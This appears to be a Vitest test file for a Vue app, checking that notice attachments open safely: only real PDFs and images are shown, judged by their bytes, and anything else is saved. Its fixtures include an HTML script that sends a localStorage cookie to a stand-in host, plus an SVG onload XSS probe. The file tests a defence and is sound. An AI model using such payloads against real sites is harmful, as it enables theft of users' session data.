// A notice's files as a dispatcher opens them, through the browser's own download and open: only a
// PDF or a picture, by its own bytes, is ever shown; any other file is saved and the page says so.
import { afterEach, describe, expect, it, vi } from 'vitest';
import type { VueWrapper } from '@vue/test-utils';
import { nav } from '@/platform';
import { tp } from '@/platform/testing';
import { settle, topPage } from '@/platform/testing/app';
import { openNoticeDetail } from '@/testing/fixtures';
import { downloadFile } from '@/platform/web/http';
import { webDevice } from '@/platform/web/device';
// the file checks load with the first download; here they are in before the first tap
import '@/platform/web/files';
import { CANNOT_OPEN_TEXT, SAVED_NOT_SHOWN_TEXT } from '@/common/attachments';
import { NETWORK_FAILED_TEXT } from '@/common/texts';

const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13];
const STEALS =
  '<html><script>fetch("https://x.test/?t=" + localStorage.getItem("corvant:cookie"))</script></html>';

interface Served {
  type: string;
  body: string | number[];
  status?: number;
}

/** The browser's side of a download and an open, watched: what was made, shown, saved. */
function browser(files: Record<string, Served>) {
  const fetched: string[] = [];
  vi.stubGlobal('fetch', async (url: string) => {
    fetched.push(url);
    const f = files[decodeURIComponent(url.split('/').pop()!)];
    if (!f) return new Response('not found', { status: 404 });
    const body = typeof f.body === 'string' ? f.body : new Uint8Array(f.body);
    return new Response(body, { status: f.status ?? 200, headers: { 'content-type': f.type } });
  });
  Object.defineProperty(navigator, 'pdfViewerEnabled', { value: true, configurable: true });
  tp().http.downloadFile = downloadFile;
  tp().device.openDocument = webDevice.openDocument;
  const made = new Map<string, string>();
  const create = URL.createObjectURL.bind(URL);
  vi.spyOn(URL, 'createObjectURL').mockImplementation((b: Blob | MediaSource) => {
    const url = create(b);
    made.set(url, (b as Blob).type);
    return url;
  });
  const shown: string[] = [];
  vi.spyOn(window, 'open').mockImplementation((url) => {
    shown.push(`viewer ${made.get(String(url)) ?? `page ${String(url)}`}`);
    return {} as Window;
  });
  vi.spyOn(webDevice, 'previewImage').mockImplementation((urls) => {
    shown.push(...urls.map((u) => `preview ${made.get(u)}`));
  });
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    shown.push(`saved ${this.download} as ${made.get(this.href)}`);
  });
  return { made, shown, fetched };
}

const openNotice = (file: { path: string; title: string; ext: string }): Promise<VueWrapper> =>
  openNoticeDetail({}, { msgDoc: [{ docsavepath: file.path, doctitle: file.title, extname: file.ext }] });

async function tapFile(w: VueWrapper): Promise<void> {
  await topPage(w).find('.file').trigger('click');
  await settle();
}

afterEach(() => vi.unstubAllGlobals());

describe('a notice attachment', () => {
  it.each<[string, string, Served, string, string | undefined]>([
    [
      'an HTML page',
      '说明.html',
      { type: 'text/html', body: STEALS },
      'saved 说明.html as application/octet-stream',
      SAVED_NOT_SHOWN_TEXT,
    ],
    [
      'an SVG picture',
      '图标.svg',
      { type: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>' },
      'saved 图标.svg as application/octet-stream',
      SAVED_NOT_SHOWN_TEXT,
    ],
    [
      'a PDF',
      '方案.pdf',
      { type: 'application/pdf', body: '%PDF-1.4\n%%EOF\n' },
      'viewer application/pdf',
      undefined,
    ],
    ['a PNG', '路线图.png', { type: 'image/png', body: PNG }, 'preview image/png', undefined],
    [
      'a "PDF" whose bytes are a page',
      '通知.pdf',
      { type: 'application/pdf', body: STEALS },
      'saved 通知.pdf as application/octet-stream',
      SAVED_NOT_SHOWN_TEXT,
    ],
    [
      'a "page" whose bytes are a picture',
      '照片.html',
      { type: 'text/html', body: PNG },
      'preview image/png',
      undefined,
    ],
  ])('%s named %s', async (_n, name, served, outcome, said) => {
    const dot = name.lastIndexOf('.');
    const { made, shown } = browser({ [name]: served });
    const w = await openNotice({
      path: `notice/2027/${name}`,
      title: name.slice(0, dot),
      ext: name.slice(dot),
    });
    await tapFile(w);
    expect(shown).toEqual([outcome]);
    expect(tp().lastToast()?.title).toBe(said);
    // nothing of the server's naming reaches a blob: only the checked types are ever made
    expect(
      [...made.values()].every((t) =>
        ['application/pdf', 'image/png', 'application/octet-stream'].includes(t),
      ),
    ).toBe(true);
    expect(nav.top()!.route).toBe('carMessageOther/tzgg/detail');
  });

  it.each([
    ['missing on the server', { type: 'text/html', body: 'not here', status: 404 }, NETWORK_FAILED_TEXT],
    ['on a server that cannot be reached', null, NETWORK_FAILED_TEXT],
  ])('a file %s opens nothing and says so', async (_n, served, said) => {
    const { shown } = browser(served ? { '方案.pdf': served } : {});
    if (!served) vi.stubGlobal('fetch', () => Promise.reject(new TypeError('Failed to fetch')));
    const w = await openNotice({ path: 'notice/方案.pdf', title: '方案', ext: '.pdf' });
    await tapFile(w);
    expect(shown).toEqual([]);
    expect(tp().lastToast()?.title).toBe(said);
  });

  it('a row without a stored path fetches nothing and says it cannot open', async () => {
    const { shown, fetched } = browser({});
    const w = await openNotice({ path: '', title: '方案', ext: '.pdf' });
    await tapFile(w);
    expect(fetched).toEqual([]);
    expect(shown).toEqual([]);
    expect(tp().lastToast()?.title).toBe(CANNOT_OPEN_TEXT);
  });
});
